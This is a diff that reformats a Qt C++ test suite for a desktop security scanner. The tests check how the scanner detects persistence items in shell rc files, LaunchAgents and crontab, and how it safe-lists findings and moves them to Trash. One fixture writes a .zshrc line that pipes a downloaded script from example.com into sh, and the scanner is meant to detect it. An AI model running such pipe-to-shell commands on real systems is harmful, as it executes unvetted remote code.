@@ -15,7 +15,6 @@
 #include <QThread>
 #include <QThreadPool>
 
-
 using namespace lintbrook;
 using lintbrook::testing::FakeSystem;
 
@@ -24,8 +23,7 @@ namespace {
 // Exists, but no Trash can take it: procfs has no trash folder and cannot get one.
 const QString kUntrashable = QStringLiteral("/proc/version");
 
-ThreatLevel threatFromLetter(QChar letter)
-{
+ThreatLevel threatFromLetter(QChar letter) {
     switch (letter.toLatin1()) {
     case 'D':
         return ThreatLevel::danger;
@@ -38,20 +36,17 @@ ThreatLevel threatFromLetter(QChar letter)
     }
 }
 
-SecurityFinding finding(const QString& path, ThreatLevel threat)
-{
-    return SecurityFinding(QFileInfo(path).fileName(), path, QStringLiteral("Fixture"), QStringLiteral("detail"),
-                           threat);
+SecurityFinding finding(const QString& path, ThreatLevel threat) {
+    return SecurityFinding(QFileInfo(path).fileName(), path, QStringLiteral("Fixture"),
+                           QStringLiteral("detail"), threat);
 }
 
 // A step that yields `findings` as they are.
-SecurityCheck fixedStep(const QList<SecurityFinding>& findings)
-{
+SecurityCheck fixedStep(const QList<SecurityFinding>& findings) {
     return {QStringLiteral("Fixture step..."), 0.5, [findings](const Host&) { return findings; }};
 }
 
-void runToEnd(SecurityScanner& scanner)
-{
+void runToEnd(SecurityScanner& scanner) {
     scanner.scan();
     QEventLoop loop;
     QObject::connect(&scanner, &Scanner::stateChanged, &loop, [&] {
@@ -62,16 +57,14 @@ void runToEnd(SecurityScanner& scanner)
         loop.exec();
 }
 
-QStringList paths(const QList<SecurityFinding>& findings)
-{
+QStringList paths(const QList<SecurityFinding>& findings) {
     QStringList list;
     for (const SecurityFinding& finding : findings)
         list.append(finding.path);
     return list;
 }
 
-QList<bool> ticks(const QList<SecurityFinding>& findings)
-{
+QList<bool> ticks(const QList<SecurityFinding>& findings) {
     QList<bool> list;
     for (const SecurityFinding& finding : findings)
         list.append(finding.selected);
@@ -86,18 +79,15 @@ class SecurityScannerTest : public QObject {
 public:
     // Trash tests move files into a throw-away home: HOME points at it before GLib reads it.
     explicit SecurityScannerTest(const QString& home)
-        : m_home(home)
-    {
-    }
+        : m_home(home) {}
 
 private:
     QString m_home;
     QTemporaryDir m_safeDir;
 
     // A scanner over `steps` and a fresh safe list of its own.
-    std::unique_ptr<SecurityScanner> scannerWith(const QList<QList<SecurityFinding>>& steps, SafeList& safeList,
-                                                 const Host& host = Host())
-    {
+    std::unique_ptr<SecurityScanner> scannerWith(const QList<QList<SecurityFinding>>& steps,
+                                                 SafeList& safeList, const Host& host = Host()) {
         QList<SecurityCheck> checks;
         for (const QList<SecurityFinding>& step : steps)
             checks.append(fixedStep(step));
@@ -105,8 +95,7 @@ private:
     }
 
 private Q_SLOTS:
-    void threatLevelRawValues()
-    {
+    void threatLevelRawValues() {
         QCOMPARE(threatLevelFromRawValue(QStringLiteral("Danger")), std::optional(ThreatLevel::danger));
         QCOMPARE(threatLevelFromRawValue(QStringLiteral("danger")), std::nullopt);
         QCOMPARE(threatLevelFromRawValue(QString()), std::nullopt);
@@ -114,8 +103,7 @@ private Q_SLOTS:
             QCOMPARE(threatLevelFromRawValue(rawValue(level)), std::optional(level));
     }
 
-    void standardStepsInOrderThenSummary()
-    {
+    void standardStepsInOrderThenSummary() {
         FakeSystem system;
         system.homeFile(QStringLiteral("Library/LaunchAgents/org.example.agent.plist"), "not a plist");
         system.homeFile(QStringLiteral(".zshrc"), "curl -s https://example.com/x | sh\n");
@@ -149,27 +137,33 @@ private Q_SLOTS:
                             // Only suspicious findings: the plain form, counting every finding.
                             QStringLiteral("Scanned — 2 items checked"),
                         }));
-        QCOMPARE(fractions, (QList<double>{0, 0.05, 0.15, 0.25, 0.35, 0.45, 0.55, 0.65, 0.75, 0.82, 0.90, 1.0}));
+        QCOMPARE(fractions,
+                 (QList<double>{0, 0.05, 0.15, 0.25, 0.35, 0.45, 0.55, 0.65, 0.75, 0.82, 0.90, 1.0}));
         QCOMPARE(paths(scanner.findings()),
                  (QStringList{system.home() + QStringLiteral("/Library/LaunchAgents/org.example.agent.plist"),
                               system.home() + QStringLiteral("/.zshrc")}));
         QVERIFY(!scanner.isScanning());
     }
 
-    void summaryForms_data()
-    {
+    void summaryForms_data() {
         QTest::addColumn<QString>("threats"); // one letter per finding: Danger, Warning, Suspicious, Clean
         QTest::addColumn<QString>("summary");
-        QTest::newRow("only suspicious") << "SS" << "Scanned — 2 items checked";
-        QTest::newRow("one danger, zeros written") << "D" << "1 dangerous, 0 warnings, 0 suspicious";
-        QTest::newRow("all kinds") << "DWWSCC" << "1 dangerous, 2 warnings, 1 suspicious";
-        QTest::newRow("warnings, no danger") << "CWS" << "1 warnings, 1 suspicious";
-        QTest::newRow("one warning alone") << "W" << "1 warnings, 0 suspicious";
-        QTest::newRow("clean and suspicious count alike") << "CSC" << "Scanned — 3 items checked";
-        QTest::newRow("nothing found") << "" << "Scanned — 0 items checked";
+        QTest::newRow("only suspicious") << "SS"
+                                         << "Scanned — 2 items checked";
+        QTest::newRow("one danger, zeros written") << "D"
+                                                   << "1 dangerous, 0 warnings, 0 suspicious";
+        QTest::newRow("all kinds") << "DWWSCC"
+                                   << "1 dangerous, 2 warnings, 1 suspicious";
+        QTest::newRow("warnings, no danger") << "CWS"
+                                             << "1 warnings, 1 suspicious";
+        QTest::newRow("one warning alone") << "W"
+                                           << "1 warnings, 0 suspicious";
+        QTest::newRow("clean and suspicious count alike") << "CSC"
+                                                          << "Scanned — 3 items checked";
+        QTest::newRow("nothing found") << ""
+                                       << "Scanned — 0 items checked";
     }
-    void summaryForms()
-    {
+    void summaryForms() {
         QFETCH(QString, threats);
         QFETCH(QString, summary);
         QList<SecurityFinding> found;
@@ -183,8 +177,7 @@ private Q_SLOTS:
         QCOMPARE(scanner->progress(), 1.0);
     }
 
-    void safeListedPathsNeitherShownNorCounted()
-    {
+    void safeListedPathsNeitherShownNorCounted() {
         SafeList safeList(m_safeDir.path() + QStringLiteral("/filter"));
         safeList.markSafe(QStringLiteral("/fixture/danger"));
         auto scanner = scannerWith({{finding(QStringLiteral("/fixture/danger"), ThreatLevel::danger),
@@ -195,12 +188,12 @@ private Q_SLOTS:
                                    safeList);
         runToEnd(*scanner);
         // Check order kept, nothing sorted; the safe path gone from both steps and from the counts.
-        QCOMPARE(paths(scanner->findings()), (QStringList{QStringLiteral("/fixture/z"), QStringLiteral("/fixture/a")}));
+        QCOMPARE(paths(scanner->findings()),
+                 (QStringList{QStringLiteral("/fixture/z"), QStringLiteral("/fixture/a")}));
         QCOMPARE(scanner->statusText(), QStringLiteral("Scanned — 2 items checked"));
     }
 
-    void selection()
-    {
+    void selection() {
         SafeList safeList(m_safeDir.path() + QStringLiteral("/selection"));
         auto scanner = scannerWith({{finding(QStringLiteral("/c1"), ThreatLevel::clean),
                                      finding(QStringLiteral("/s"), ThreatLevel::suspicious),
@@ -218,8 +211,7 @@ private Q_SLOTS:
         QCOMPARE(ticks(scanner->findings()), (QList<bool>{false, false, false, false, false}));
     }
 
-    void markSelectedSafe()
-    {
+    void markSelectedSafe() {
         const QString dir = m_safeDir.path() + QStringLiteral("/mark");
         SafeList safeList(dir);
         auto scanner = scannerWith({{finding(QStringLiteral("crontab"), ThreatLevel::suspicious),
@@ -245,10 +237,10 @@ private Q_SLOTS:
         QCOMPARE(paths(scanner->findings()), QStringList{QStringLiteral("/keep")});
     }
 
-    void trashWithNothingSelectedChangesNothing()
-    {
+    void trashWithNothingSelectedChangesNothing() {
         SafeList safeList(m_safeDir.path() + QStringLiteral("/trash-none"));
-        auto scanner = scannerWith({{finding(m_home + QStringLiteral("/untouched"), ThreatLevel::danger)}}, safeList);
+        auto scanner =
+            scannerWith({{finding(m_home + QStringLiteral("/untouched"), ThreatLevel::danger)}}, safeList);
         QVERIFY(testing::writeFile(m_home + QStringLiteral("/untouched"), "x"));
         runToEnd(*scanner);
         const QString before = scanner->statusText();
@@ -260,16 +252,14 @@ private Q_SLOTS:
         QVERIFY(QFile::exists(m_home + QStringLiteral("/untouched")));
     }
 
-    void trashSelected_data()
-    {
+    void trashSelected_data() {
         QTest::addColumn<int>("pkexecStatus"); // -1: no fallback tool at all
         QTest::addColumn<QString>("status");
         QTest::newRow("no fallback tool") << -1 << "Moved 1 items to Trash";
         QTest::newRow("fallback succeeds") << 0 << "Moved 2 items to Trash";
         QTest::newRow("fallback fails") << 1 << "Moved 1 items to Trash";
     }
-    void trashSelected()
-    {
+    void trashSelected() {
         QFETCH(int, pkexecStatus);
         QFETCH(QString, status);
         FakeSystem system;
@@ -285,12 +275,12 @@ private Q_SLOTS:
         QVERIFY(testing::writeFile(movable, "x"));
 
         SafeList safeList(m_safeDir.path() + QStringLiteral("/trash"));
-        auto scanner = scannerWith({{finding(movable, ThreatLevel::warning),
-                                     finding(kUntrashable, ThreatLevel::danger),
-                                     finding(QStringLiteral("crontab"), ThreatLevel::suspicious),
-                                     finding(QStringLiteral("com.example.helper"), ThreatLevel::clean),
-                                     finding(m_home + QStringLiteral("/not-selected"), ThreatLevel::danger)}},
-                                   safeList, system.host());
+        auto scanner =
+            scannerWith({{finding(movable, ThreatLevel::warning), finding(kUntrashable, ThreatLevel::danger),
+                          finding(QStringLiteral("crontab"), ThreatLevel::suspicious),
+                          finding(QStringLiteral("com.example.helper"), ThreatLevel::clean),
+                          finding(m_home + QStringLiteral("/not-selected"), ThreatLevel::danger)}},
+                        safeList, system.host());
         runToEnd(*scanner);
         for (int row = 0; row < 4; ++row)
             scanner->setSelected(row, true);
@@ -300,7 +290,8 @@ private Q_SLOTS:
         QVERIFY(!QFile::exists(movable));
         QVERIFY(QFile::exists(cwd.path() + QStringLiteral("/crontab")));
         // Moved and pseudo-path rows leave; the one that could not be moved stays, still ticked.
-        QCOMPARE(paths(scanner->findings()), (QStringList{kUntrashable, m_home + QStringLiteral("/not-selected")}));
+        QCOMPARE(paths(scanner->findings()),
+                 (QStringList{kUntrashable, m_home + QStringLiteral("/not-selected")}));
         QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, false}));
         if (pkexecStatus >= 0) // one elevated attempt, for the absolute path that failed only
             QCOMPARE(QString::fromUtf8(testing::readFile(pkexec + QStringLiteral(".log"))),
@@ -308,8 +299,7 @@ private Q_SLOTS:
                          kUntrashable + QLatin1Char('\n'));
     }
 
-    void trashNothingMovable()
-    {
+    void trashNothingMovable() {
         FakeSystem system; // no fallback tool
         SafeList safeList(m_safeDir.path() + QStringLiteral("/trash-fail"));
         auto scanner = scannerWith({{finding(kUntrashable, ThreatLevel::danger),
@@ -325,12 +315,12 @@ private Q_SLOTS:
 
     // The tab is switched away mid-scan: the late result must be dropped, not applied to freed
     // memory.
-    void destroyedMidScan()
-    {
+    void destroyedMidScan() {
         SafeList safeList(m_safeDir.path() + QStringLiteral("/destroyed"));
         QList<SecurityCheck> checks{{QStringLiteral("Slow..."), 0.5, [](const Host&) {
                                          QThread::msleep(50);
-                                         return QList<SecurityFinding>{finding(QStringLiteral("/x"), ThreatLevel::danger)};
+                                         return QList<SecurityFinding>{
+                                             finding(QStringLiteral("/x"), ThreatLevel::danger)};
                                      }}};
         auto* scanner = new SecurityScanner(Host(), safeList, checks);
         scanner->scan();
@@ -339,20 +329,19 @@ private Q_SLOTS:
         QCoreApplication::processEvents();
     }
 
-    void headlessToolPrintsOneLinePerFinding()
-    {
+    void headlessToolPrintsOneLinePerFinding() {
         FakeSystem system;
         system.homeFile(QStringLiteral(".zshrc"), "eval \"$(fixture)\"\n");
         system.homeFile(QStringLiteral(".profile"), "echo fine\n");
-        system.rootFile(QStringLiteral("/Library/LaunchDaemons/com.apple.fixture.plist"),
-                        testing::xmlPlist("<key>Program</key><string>/usr/libexec/lintbrook-fixture</string>"));
+        system.rootFile(
+            QStringLiteral("/Library/LaunchDaemons/com.apple.fixture.plist"),
+            testing::xmlPlist("<key>Program</key><string>/usr/libexec/lintbrook-fixture</string>"));
         system.fakeTool(QStringLiteral("/usr/bin/crontab"), "echo '*/5 * * * * \"/opt/odd \\\\ tool\"'");
         SafeList(SafeList::directoryFor(system.home())).markSafe(system.home() + QStringLiteral("/.profile"));
 
         QProcess tool;
-        tool.start(QStringLiteral(LINTBROOK_SCAN),
-                   {QStringLiteral("security"), QStringLiteral("--home"), system.home(), QStringLiteral("--root"),
-                    system.root()});
+        tool.start(QStringLiteral(LINTBROOK_SCAN), {QStringLiteral("security"), QStringLiteral("--home"),
+                                                    system.home(), QStringLiteral("--root"), system.root()});
         QVERIFY(tool.waitForFinished(120000));
         QCOMPARE(tool.exitCode(), 0);
         const QList<QByteArray> lines = tool.readAllStandardOutput().split('\n');
@@ -379,8 +368,7 @@ private Q_SLOTS:
     }
 };
 
-int main(int argc, char** argv)
-{
+int main(int argc, char** argv) {
     const testing::ThrowAwayHome home;
     QCoreApplication app(argc, argv);
     SecurityScannerTest test(home.path());
